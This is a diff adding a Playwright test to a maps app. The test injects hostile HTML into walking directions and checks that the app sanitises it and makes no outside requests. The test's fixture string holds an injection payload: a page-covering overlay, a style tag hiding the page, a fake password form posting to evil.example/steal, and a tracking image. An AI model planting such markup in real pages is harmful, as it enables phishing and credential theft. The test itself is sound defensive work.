@@ -122,6 +122,32 @@ test('a place by search and the current position give route options, a route map
   await expect(cards.first()).toBeVisible();
 });
 
+test('hostile instruction markup draws as plain text and requests nothing', async ({ page }) => {
+  const hostile =
+    '<div style="position:fixed;inset:0;z-index:9999;background:red" id="cover">Walk <b>north</b></div><style>body{display:none}</style>' +
+    '<form action="https://evil.example/steal">Sign in<input type="password" name="p"></form><img src="https://evil.example/track.gif">';
+  const elsewhere: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().includes('evil.example')) elsewhere.push(r.url());
+  });
+  await page.route('**/maps/api/directions/json**', async (route) => {
+    const answer = (await (await route.fetch()).json()) as { routes: { legs: { steps: { travel_mode: string; html_instructions: string }[] }[] }[] };
+    for (const step of answer.routes[0].legs[0].steps) if (step.travel_mode === 'WALKING') step.html_instructions = hostile;
+    await route.fulfill({ json: answer });
+  });
+  await openForm(page);
+  await fillForm(page);
+  await search(page);
+  await page.getByTestId('route-options').getByTestId('route-option').first().click();
+  const steps = page.getByTestId('direction-route').getByTestId('route-steps');
+  const instruction = steps.getByTestId('mode-step').first().locator('.dir-instruction');
+  await expect(instruction).toHaveText('Walk northSign in');
+  expect(await instruction.innerHTML()).toBe('<div>Walk <b>north</b></div>Sign in');
+  await expect(page.locator('#cover, form[action], input[type="password"], img[src*="evil.example"], .dir-instruction style')).toHaveCount(0);
+  await expect(page.locator('body')).toBeVisible();
+  expect(elsewhere).toEqual([]);
+});
+
 test('with no stored maps key the built-in key is sent', async ({ page }) => {
   await setServices({ remoteSettingsDown: true });
   await openForm(page);
